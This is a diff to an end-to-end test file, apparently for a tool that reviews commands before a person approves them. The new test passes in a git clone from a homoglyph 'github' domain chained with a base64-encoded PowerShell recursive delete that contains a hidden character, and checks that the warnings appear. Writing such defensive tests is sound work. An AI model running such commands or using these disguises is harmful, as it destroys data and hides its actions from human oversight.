@@ -13,6 +13,13 @@ const HIDDEN_WARNING =
   '보이지 않는 제어 문자가 포함되어 있습니다. 표시된 내용과 실제 실행 내용이 다를 수 있습니다.';
 const RTL_WARNING = '오른쪽에서 왼쪽으로 쓰는 글자가 있어 저장된 순서대로 왼쪽부터 표시합니다.';
 
+const LOOK_ALIKE_WARNING =
+  '다른 문자 체계의 글자나 영문·숫자·기호와 비슷하게 보이는 글자가 있습니다. 표시된 코드를 확인하세요.';
+
+/** A PowerShell command that runs `script`, given as -EncodedCommand (base64 of UTF-16LE). */
+const encoded = (script: string) =>
+  `powershell -EncodedCommand ${Buffer.from(script, 'utf16le').toString('base64')}`;
+
 const tags = (text: string) =>
   [...text].map((char) => String.fromCodePoint(0xe0000 + char.charCodeAt(0))).join('');
 
@@ -97,6 +104,31 @@ for (const width of [320, 390]) {
       await expect(box).toBeInViewport();
       await screenshot(page, `hostile-tags-${width}`);
       await box.click();
+      await expect(approve).toBeEnabled();
+    });
+
+    test('a look-alike of one script and a hidden character in a decoded script are marked', async ({
+      page,
+    }) => {
+      const command = `git clone https://\u0261ithub.com/kavri/shop && ${encoded('Remove-Item C:\\w\u200B -Recurse')}`;
+      await review(
+        page,
+        'decoded',
+        { action: { kind: 'command', command, cwd: ROOT } },
+        'git clone',
+      );
+      await expect(
+        page.getByTestId('review-scope-drawn').getByText('U+0261', { exact: true }),
+      ).toBeVisible();
+      await expect(page.getByText(LOOK_ALIKE_WARNING, { exact: true })).toBeVisible();
+      await expect(page.getByText(HIDDEN_WARNING, { exact: true })).toBeVisible();
+      const decoded = page.getByTestId('risk-decoded-0-drawn');
+      await expect(decoded.getByText('U+200B', { exact: true })).toBeVisible();
+      const approve = page.getByRole('button', { name: '이 작업 승인', exact: true });
+      await expect(approve).toBeDisabled();
+      await decoded.scrollIntoViewIfNeeded();
+      await screenshot(page, `hostile-decoded-${width}`);
+      await page.getByRole('checkbox', { name: CONTENT_ACK }).click();
       await expect(approve).toBeEnabled();
     });
 
